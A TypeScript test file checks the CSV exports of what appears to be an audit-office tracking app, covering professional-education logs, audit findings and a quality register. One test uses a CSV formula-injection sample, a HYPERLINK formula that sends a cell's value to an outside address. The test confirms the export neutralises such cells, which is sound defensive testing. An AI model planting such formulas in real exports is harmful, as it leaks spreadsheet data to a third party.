// The export layouts byte for byte, built from records in a real database.
import { execFileSync } from 'node:child_process';
import { describe, expect, it } from 'vitest';
import { todayText } from '../../client/conventions/dates';
import { createDatabaseClient } from '../../client/database/database-client';
import { useDevhost } from '../../tests/use-devhost';
import { importCpe } from './cpe-import';
import { buildCpeLogExport, buildFindingsExport, buildImportTemplate, buildSqmRegisterExport } from './exports';

const host = useDevhost();
const client = createDatabaseClient();
const day = (text: string) => new Date(`${text}T00:00:00.000Z`);


describe('exports', () => {
  it('CPE log: the header alone while there are no entries', async () => {
    for (const person of await client.listStaff()) {
      for (const entry of await client.listCpeEvents(person.id)) await client.deleteCpeEvent(entry.id);
    }
    await client.createStaff({ email: 'zed@county.gov', displayName: 'Zed Without Entries', roles: ['Staff'] });
    const built = await buildCpeLogExport(client);
    expect(built.count).toBe(0);
    expect(built.text).toBe('\uFEFFAuditor,Email,Roles,Separated,Date,Topic,Hours,Category,Provider,Notes,CPE basis,GAGAS work from,CPE exemptions');
    expect(built.fileName).toBe(`brellwick-cpe-${todayText()}.csv`);
  });

  it('CPE log: people by name, entries newest first, hours with two decimals', async () => {
    const ann = await client.createStaff({ email: 'ann@county.gov', displayName: 'Ann Auditor', roles: ['CAE', 'Senior'] });
    await client.updateStaff(ann.id, { separationDate: day('2026-06-30') });
    await client.createCpeEvent(ann.id, { eventDate: day('2026-02-01'), topic: 'Ethics', minutes: 90, category: 'General' });
    await client.createCpeEvent(ann.id, { eventDate: day('2026-03-01'), topic: 'Sampling, "advanced"', hours: 8, category: 'Government', provider: 'ALGA', notes: 'day one\nday two' });
    const bea = await client.createStaff({ email: 'bea@county.gov', displayName: 'Bea Newhire', roles: ['Staff'], cpeBasis: 'GovernmentOnly', gagasFrom: day('2026-01-01') });
    await client.createCpeExemption(bea.id, { fromDate: day('2026-03-01'), toDate: day('2026-04-30'), reason: 'Military service' });
    await client.createCpeExemption(bea.id, { fromDate: day('2026-09-01'), toDate: day('2026-09-30'), reason: 'Illness, short' });
    await client.createCpeEvent(bea.id, { eventDate: day('2026-05-01'), topic: 'Yellow Book', hours: 4, category: 'Government' });
    const built = await buildCpeLogExport(client);
    expect(built.count).toBe(3);
    expect(built.text).toBe(
      '\uFEFFAuditor,Email,Roles,Separated,Date,Topic,Hours,Category,Provider,Notes,CPE basis,GAGAS work from,CPE exemptions\r\n' +
        'Ann Auditor,ann@county.gov,CAE; Senior,2026-06-30,2026-03-01,"Sampling, ""advanced""",8.00,Government,ALGA,"day one\nday two",Full requirement,,\r\n' +
        'Ann Auditor,ann@county.gov,CAE; Senior,2026-06-30,2026-02-01,Ethics,1.50,General,,,Full requirement,,\r\n' +
        'Bea Newhire,bea@county.gov,Staff,,2026-05-01,Yellow Book,4.00,Government,,,Government hours only,2026-01-01,' +
        '"2026-03-01 to 2026-04-30 (Military service); 2026-09-01 to 2026-09-30 (Illness, short)"',
    );
  });

  it('findings: the engagement title, dates as days, empty cells for what is missing', async () => {
    const engagement = await client.createEngagement({ title: 'Payroll, FY26', category: 'PerformanceAudit', status: 'Active', year: 2026 });
    await client.createFinding({
      engagementId: engagement.id,
      title: 'Overtime, not approved',
      severity: 'High',
      identifiedAt: day('2026-03-01'),
      dueDate: day('2026-06-30'),
      condition: 'Cond',
      criteria: 'Crit',
      cause: 'Cause',
      consequence: 'Effect',
      corrective: 'Fix',
    });
    await client.createFinding({ title: 'Standalone', severity: 'Low', identifiedAt: day('2026-04-02') });
    const built = await buildFindingsExport(client);
    expect(built.count).toBe(2);
    expect(built.text).toBe(
      '\uFEFFFinding,Title,Engagement,Severity,Status,Category,Identified,Due,Resolved,Framework,Condition,Criteria,Cause,Effect,Recommendation\r\n' +
        'F-001,"Overtime, not approved","Payroll, FY26",High,Open,,2026-03-01,2026-06-30,,GAGAS,Cond,Crit,Cause,Effect,Fix\r\n' +
        'F-002,Standalone,,Low,Open,,2026-04-02,,,IIA,,,,,',
    );
  });

  it('SQM register: one record per objective, risk or response', async () => {
    const lone = await client.createQualityObjective({ component: 'Resources', text: 'Lone objective', sortOrder: 1 });
    const withRisks = await client.createQualityObjective({ component: 'GovernanceLeadership', text: 'Objective, with risks', sortOrder: 2 });
    const bare = await client.createQualityRisk({ objectiveId: withRisks.id, description: 'Bare risk', likelihood: 'Low', impact: 'High' });
    const answered = await client.createQualityRisk({ objectiveId: withRisks.id, description: 'Answered risk', likelihood: 'Medium', impact: 'Medium' });
    await client.createQualityResponse({ riskId: answered.id, description: 'First response' });
    await client.createQualityResponse({ riskId: answered.id, description: 'Second response' });
    const built = await buildSqmRegisterExport(client);
    const lines = built.text.replace(/^\uFEFF/, '').split('\r\n');
    expect(lines[0]).toBe('Component,Code,Objective,Risk,Likelihood,Impact,Response');
    expect(lines.slice(1).sort()).toEqual(
      [
        'Resources,,Lone objective,,,,',
        'Governance & leadership,,"Objective, with risks",Bare risk,Low,High,',
        'Governance & leadership,,"Objective, with risks",Answered risk,Medium,Medium,First response',
        'Governance & leadership,,"Objective, with risks",Answered risk,Medium,Medium,Second response',
      ].sort(),
    );
    expect(built.count).toBe(4);

    // Built from the register as it stands: what is removed is no longer exported.
    await client.deleteQualityRisk(bare.id);
    await client.deleteQualityObjective(lone.id);
    const after = await buildSqmRegisterExport(client);
    expect(after.text.replace(/^\uFEFF/, '').split('\r\n').slice(1).sort()).toEqual(
      [
        'Governance & leadership,,"Objective, with risks",Answered risk,Medium,Medium,First response',
        'Governance & leadership,,"Objective, with risks",Answered risk,Medium,Medium,Second response',
      ].sort(),
    );
    expect(after.count).toBe(2);
  });

  it('no cell is a live formula: an independent CSV reader shows the guarded text, and the import reads it back', async () => {
    const engagement = await client.createEngagement({ title: '@Risky engagement', category: 'PerformanceAudit', status: 'Active', year: 2026 });
    const hostile = '=HYPERLINK("https://example.org/?"&B2,"Details")';
    await client.createFinding({ engagementId: engagement.id, title: hostile, severity: 'Low', identifiedAt: day('2026-05-01') });
    const findings = await buildFindingsExport(client);
    // Python's own csv module, as a spreadsheet's importer would read the file.
    const rows = JSON.parse(
      execFileSync('python3', ['-c', 'import csv, io, json, sys; print(json.dumps(list(csv.reader(io.StringIO(sys.stdin.read().lstrip("\\ufeff"))))))'], {
        input: findings.text,
        encoding: 'utf8',
      }),
    ) as string[][];
    const row = rows.find((cells) => cells[2] === "'@Risky engagement")!;
    expect(row[1]).toBe(`'${hostile}`);
    for (const cells of rows) for (const cell of cells) expect(cell).not.toMatch(/^[=+\-@\t\r]/);

    // Exported, then imported into a shop of the same people: the same entries.
    const cara = await client.createStaff({ email: 'cara@county.gov', displayName: '+Cara Plus', roles: ['Staff'] });
    await client.createCpeEvent(cara.id, { eventDate: day('2026-04-01'), topic: '-2 ways to sample', minutes: 60, category: 'General', notes: '@mention\tand a tab' });
    const log = await buildCpeLogExport(client);
    expect(log.text).toContain(`"'+Cara Plus",cara@county.gov,Staff,,2026-04-01,"'-2 ways to sample",1.00,General,,"'@mention\tand a tab"`);
    await client.deleteCpeEvent((await client.listCpeEvents(cara.id))[0]!.id);
    const result = await importCpe(client, await client.listStaff(), log.text);
    expect(result.skipped).toEqual([]);
    const [entry] = await client.listCpeEvents(cara.id);
    expect(entry).toMatchObject({ topic: '-2 ways to sample', notes: '@mention\tand a tab', minutes: 60 });
  });

  it('template: the header and one sample row', () => {
    const template = buildImportTemplate();
    expect(template.fileName).toBe(`cpe-import-template-${todayText()}.csv`);
    const [header, sample, ...rest] = template.text.replace(/^\uFEFF/, '').split('\r\n');
    expect(header).toBe('Auditor,Email,Date,Topic,Hours,Category,Provider,Notes');
    expect(sample!.split(',').slice(2)).toEqual(['2025-03-10', 'GAGAS Update', '8', 'Government', 'ALGA', '']);
    expect(rest).toEqual([]);
  });
});
